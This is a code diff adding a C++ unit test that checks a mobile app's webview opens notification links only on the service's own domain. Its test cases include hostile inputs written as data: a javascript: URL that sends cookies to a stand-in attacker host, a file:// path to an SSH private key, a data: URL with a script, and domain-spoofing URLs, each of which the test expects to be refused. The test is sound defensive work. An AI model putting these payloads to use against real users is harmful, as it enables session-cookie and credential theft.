@@ -144,6 +144,49 @@ TEST(PageLifecycle, LinkIsPercentEncodedForTheQueryBeforeLoading) {
     }
 }
 
+TEST(PageLifecycle, OnlyTheServicesOwnPagesAreLoadedFromALink) {
+    const struct {
+        const char* link;
+        const char* cookieDomain;
+        // Absent: loaded as encoded; present: the refusal line.
+        std::optional<std::string> refused;
+    } cases[] = {
+        {"https://m.vantorell.kr/event?id=7", ".vantorell.kr", std::nullopt},
+        {"https://shop.vantorell.kr/sale", ".vantorell.kr", std::nullopt},
+        {"https://shop.vantorell.kr/sale", "", "link not opened: https://shop.vantorell.kr:443 is not the service"},
+        {"https://evil.example/login", ".vantorell.kr", "link not opened: https://evil.example:443 is not the service"},
+        {"https://m.vantorell.kr@evil.example/", ".vantorell.kr",
+         "link not opened: https://evil.example:443 is not the service"},
+        {"https://evilvantorell.kr/", ".vantorell.kr", "link not opened: https://evilvantorell.kr:443 is not the service"},
+        {"file:///home/member/.ssh/id_rsa", ".vantorell.kr", "link not opened: file:// is not the service"},
+        {"javascript:fetch('https://evil.example/?c='+document.cookie)", ".vantorell.kr",
+         "link not opened: javascript: is not the service"},
+        {"JavaScript:alert(1)", ".vantorell.kr", "link not opened: javascript: is not the service"},
+        {"data:text/html,<script>alert(1)</script>", ".vantorell.kr", "link not opened: data: is not the service"},
+        {"smb://m.vantorell.kr/share/x", ".vantorell.kr", "link not opened: smb://m.vantorell.kr is not the service"},
+        {"/relative/page", ".vantorell.kr", "link not opened: a relative URL is not the service"},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.link);
+        SimDevice device;
+        device.settings().cookieDomain = c.cookieDomain;
+        ASSERT_TRUE(device.launch());
+        device.mainQueue().runUntilIdle();
+        auto& web = *device.webView();
+        const auto loadsBefore = web.loadedRequests().size();
+        const auto logBefore = device.log().lines().size();
+
+        device.notificationCenter().postNotificationName(kForeground, nullptr, nlohmann::json{{"url", c.link}});
+        device.mainQueue().runUntilIdle();
+
+        Lines expectedLines = {kForeground, std::string("link : ") + c.link};
+        if (c.refused) expectedLines.push_back(*c.refused);
+        EXPECT_EQ(device.log().linesFrom(logBefore), expectedLines);
+        ASSERT_EQ(web.loadedRequests().size(), loadsBefore + (c.refused ? 0u : 1u));
+        if (!c.refused) EXPECT_EQ(web.loadedRequests().back().url, platform::URL::fromString(c.link));
+    }
+}
+
 TEST(PageLifecycle, NotificationWithoutATextLinkIsIgnoredAfterItsLine) {
     const struct {
         const char* name;
